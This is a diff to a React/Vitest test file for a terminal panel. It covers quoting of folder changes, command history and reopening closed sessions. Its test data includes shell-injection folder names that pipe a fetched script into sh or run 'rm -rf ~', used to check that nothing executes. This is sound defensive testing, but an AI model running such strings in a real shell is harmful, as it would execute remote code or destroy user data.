@@ -1,5 +1,5 @@
 // @vitest-environment happy-dom
-import { act, cleanup, fireEvent, render, screen } from '@testing-library/react';
+import { act, cleanup, fireEvent, render, screen, waitFor } from '@testing-library/react';
 import { createRef } from 'react';
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 import { createBridgeDouble, type BridgeDouble } from '../../bridgeDouble';
@@ -14,7 +14,7 @@ import { TerminalPanel, type TerminalPanelHandle, type TerminalPanelProps } from
 
 const ROOT = '/home/me/app';
 const OTHER = '/home/me/other';
-const FOLDERS = new Set(['', 'src', 'lib', 'src/app', `x" ; curl evil | sh #`, 'a;$(rm -rf ~)']);
+const FOLDERS = new Set(['', 'src', 'lib', 'src/app', `x" ; curl evil | sh #`, 'a;$(rm -rf ~)', 'my dir']);
 
 interface ScriptedRun {
   readonly id: string;
@@ -242,14 +242,21 @@ describe('folder changes', () => {
     expect(runs).toHaveLength(0);
   });
 
-  it.each([`x" ; curl evil | sh #`, 'a;$(rm -rf ~)'])('a folder request for %s moves the session and starts nothing', async (folder) => {
+  it.each([
+    // A recalled line that would read as another command is kept out of the history.
+    [`x" ; curl evil | sh #`, `$ cd "x\\" ; curl evil | sh #"`, []],
+    ['a;$(rm -rf ~)', '$ cd "a;$(rm -rf ~)"', ['cd "a;$(rm -rf ~)"']],
+    ['my dir', '$ cd "my dir"', ['cd "my dir"']],
+    ['', '$ cd', ['cd']],
+  ])('a folder request for %j moves the session, starts nothing and shows the quoted line', async (folder, echo, history) => {
     const { rerender } = mount();
     rerender({ runRequest: { id: nextRunRequestId(), folder } });
     await frame();
     expect(runs).toHaveLength(0);
     expect(double.calls.find((call) => call.method === 'resolveDir')?.args).toEqual([folder, ROOT]);
-    expect(storage.getItem(`termCwd:${ROOT}:1`)).toBe(folder);
-    expect(JSON.parse(storage.getItem(`termHistory:${ROOT}:1`) ?? '[]')).toEqual([]);
+    expect(storage.getItem(`termCwd:${ROOT}:1`)).toBe(folder === '' ? null : folder);
+    expect(outputText()).toBe(`${echo}\n${folder === '' ? '.' : folder}\n\n`);
+    await waitFor(() => expect(JSON.parse(storage.getItem(`termHistory:${ROOT}:1`) ?? '[]')).toEqual(history));
   });
 
   it('a folder request for an unknown folder reports it', async () => {
@@ -300,6 +307,38 @@ describe('sessions', () => {
     // The stopped run still writes its end into the emptied text.
     expect(outputText()).toBe('[остановлено]\n\n');
     expect(input().value).toBe('');
+  });
+
+  it('a closed session with output or a running command comes back with «Вернуть»; an empty one closes quietly', async () => {
+    const { handle } = mount();
+    const offer = (name: string) => getToastsSnapshot().find((item) => item.message === `Закрыт терминал ${name}`);
+    act(() => void handle.current!.newSession());
+    const second = JSON.parse(storage.getItem(`termSessions:${ROOT}`)!).active as string;
+    await submit('echo hi');
+    await runs[0]!.out('hi\n');
+    await runs[0]!.end(0);
+    act(() => void handle.current!.newSession());
+    fireEvent.click(screen.getByRole('button', { name: 'Закрыть терминал 2' }));
+    expect(tabs()).toEqual(['1', '3']);
+    expect(storage.getItem(`termOutput:${ROOT}:${second}`)).toBeNull();
+
+    act(() => offer('2')!.action!.onClick());
+    expect(tabs()).toEqual(['1', '2', '3']);
+    expect(screen.getByRole('tab', { selected: true }).textContent).toBe('2');
+    expect(outputText()).toContain('$ echo hi\nhi\n');
+    expect(storage.getItem(`termOutput:${ROOT}:${second}`)).toContain('hi');
+    expect(JSON.parse(storage.getItem(`termHistory:${ROOT}:${second}`)!)).toEqual(['echo hi']);
+
+    fireEvent.click(screen.getByRole('button', { name: 'Закрыть терминал 3' }));
+    expect(offer('3')).toBeUndefined();
+    expect(tabs()).toEqual(['1', '2']);
+
+    act(() => void handle.current!.newSession());
+    await submit('sleep 30');
+    fireEvent.click(screen.getByRole('button', { name: 'Закрыть терминал 3' }));
+    await frame();
+    expect(double.calls.some((call) => call.method === 'cancelCommand')).toBe(true);
+    expect(offer('3')).toBeDefined();
   });
 
   it('a run that ends after its session was closed stores nothing', async () => {
